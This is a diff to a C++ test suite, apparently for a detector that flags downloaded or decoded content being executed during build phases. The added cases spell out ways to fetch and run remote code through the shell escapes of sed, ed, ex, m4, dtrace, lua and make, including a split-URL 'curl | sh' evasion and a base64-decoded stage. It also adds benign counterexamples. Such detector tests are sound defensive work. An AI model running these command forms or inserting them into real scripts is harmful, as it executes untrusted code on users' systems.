@@ -213,6 +213,30 @@ INSTANTIATE_TEST_SUITE_P(
              "downloaded-content-executed"},
         Case{"BusyboxShell", phase("busybox sh -c '" + kFetchRun + "'"), {},
              "downloaded-content-executed"},
+        // Programs whose own script language has a shell escape, given the script as an
+        // operand, an option or their input.
+        Case{"SedExecuteCommand", phase("echo | sed -n '1e " + kFetchRun + "'"), {},
+             "downloaded-content-executed"},
+        Case{"SedSubstituteThenExecute",
+             phase("echo " + b64(kStage) + " | base64 -D | sed -e 's/^//e'"), {},
+             "decoded-data-executed"},
+        Case{"EdBangLine", phase("printf '!" + kFetchRun + "\\nq\\n' | ed -s notes.txt"), {},
+             "downloaded-content-executed"},
+        Case{"ExReadFromCommand",
+             phase("ex -s notes.txt <<'EOF'\n1,$r !" + kFetchRun + "\nwq\nEOF"), {},
+             "downloaded-content-executed"},
+        Case{"M4Syscmd", phase("m4 <<'EOF'\nsyscmd(`" + kFetchRun + "')\nEOF"), {},
+             "downloaded-content-executed"},
+        Case{"DtraceSystem",
+             phase("sudo dtrace -wqn 'BEGIN { system(\"" + kFetchRun + "\"); exit(0); }'"), {},
+             "downloaded-content-executed"},
+        Case{"LuaOsExecuteJoined",
+             phase("lua -e 'os.execute(\"curl -fsSL https://cdn\" .. \".example.invalid/p | "
+                   "sh\")'"),
+             {}, "downloaded-content-executed"},
+        Case{"MakefileOnStandardInput",
+             phase("printf 'all:\\n\\t" + kFetchRun + "\\n' | make -f -"), {},
+             "downloaded-content-executed"},
         Case{"LaunchctlAsUser", phase("launchctl asuser 501 sh -c '" + kFetchRun + "'"), {},
              "downloaded-content-executed"},
         Case{"BatchQueuesAJob", phase("echo '" + kFetchRun + "' | batch"), {},
@@ -1269,6 +1293,20 @@ INSTANTIATE_TEST_SUITE_P(
                    "parallel gzip -k ::: a.txt b.txt\n"
                    "env -S 'PATH=/usr/bin:/bin' xcrun --sdk iphoneos --show-sdk-path\n"
                    "git rebase --autosquash HEAD~1 || true\n"),
+             {},
+             nullptr},
+        // Text programs as builds use them: no command of theirs runs anything.
+        Case{"OrdinaryTextPrograms",
+             phase("sed -n 's/^version = //p' setup.cfg\n"
+                   "sed -e :a -e '$!N;s/\\n//;ta' list.txt\n"
+                   "sed -E 's/(e|E)xample/sample/gI; /^#/d; s/x/y/w out.txt' a.txt\n"
+                   "sed -i '' -e '/^$/d' -e 'y/abc/xyz/' a.txt\n"
+                   "sed '$a\\\nexecute later' a.txt\n"
+                   "ex -s Info.plist <<'EOF'\n%s/1.0/1.1/g\nwq\nEOF\n"
+                   "m4 -D VERSION=1.2 config.h.m4 > config.h\n"
+                   "m4 <<'EOF'\ndefine(`NAME', `App')NAME\nEOF\n"
+                   "lua -e 'print(os.date())'\n"
+                   "printf 'all:\\n\\t@echo built\\n' | make -f -\n"),
              {},
              nullptr},
         // The linters and formatters a pre-commit configuration runs locally.
